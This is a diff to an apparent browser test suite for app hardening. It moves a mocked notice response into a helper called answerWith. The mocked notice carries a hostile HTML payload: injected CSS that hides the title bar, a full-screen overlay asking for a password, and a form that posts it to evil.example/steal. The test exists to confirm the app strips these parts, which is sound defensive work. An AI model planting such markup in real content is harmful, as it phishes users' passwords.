@@ -8,7 +8,7 @@ const AT_WORK = { latitude: 36.6171, longitude: 101.7782 }
 
 describe('hardening', () => {
   const errors: string[] = []
-  const { h, page, toast, atUrl: onRoute } = browserSuite({ geolocation: AT_WORK, started: (h) => h.page.on('pageerror', (e) => errors.push(e.message)) })
+  const { h, page, toast, atUrl: onRoute, answerWith } = browserSuite({ geolocation: AT_WORK, started: (h) => h.page.on('pageerror', (e) => errors.push(e.message)) })
   const sent = async (method: string, path: string) => (await h.requests()).filter((r) => r.method === method && r.url.split('?')[0].endsWith(path))
   // The route's answers wait until the test has tapped as often as it means to.
   const holdBack = async (pattern: string, ms = 600) => {
@@ -95,26 +95,16 @@ describe('hardening', () => {
   })
 
   it('shows a hostile notice without its form, its style sheet or its overlay', async () => {
-    await h.page.route('**/app/appHome/queryNoticeById**', (route) =>
-      route.fulfill({
-        contentType: 'application/json',
-        body: JSON.stringify({
-          success: true,
-          code: 200,
-          message: '',
-          result: {
-            id: 'n1',
-            titile: '关于核对个人信息的通知',
-            sendTime: '2026-03-02 09:00:00',
-            msgContent:
-              '<style>.title-bar{display:none}</style>' +
-              '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入密码以核对：</div>' +
-              '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>' +
-              '<p style="color:#e81414;text-align:center;transform:scale(3)">请于本周内核对。</p>',
-          },
-        }),
-      }),
-    )
+    await answerWith('**/app/appHome/queryNoticeById**', {
+      id: 'n1',
+      titile: '关于核对个人信息的通知',
+      sendTime: '2026-03-02 09:00:00',
+      msgContent:
+        '<style>.title-bar{display:none}</style>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入密码以核对：</div>' +
+        '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>' +
+        '<p style="color:#e81414;text-align:center;transform:scale(3)">请于本周内核对。</p>',
+    })
     await h.login()
     await h.open('pages/index/news/newDetail?id=n1&type=1')
     const body = page().locator('.rich-text')
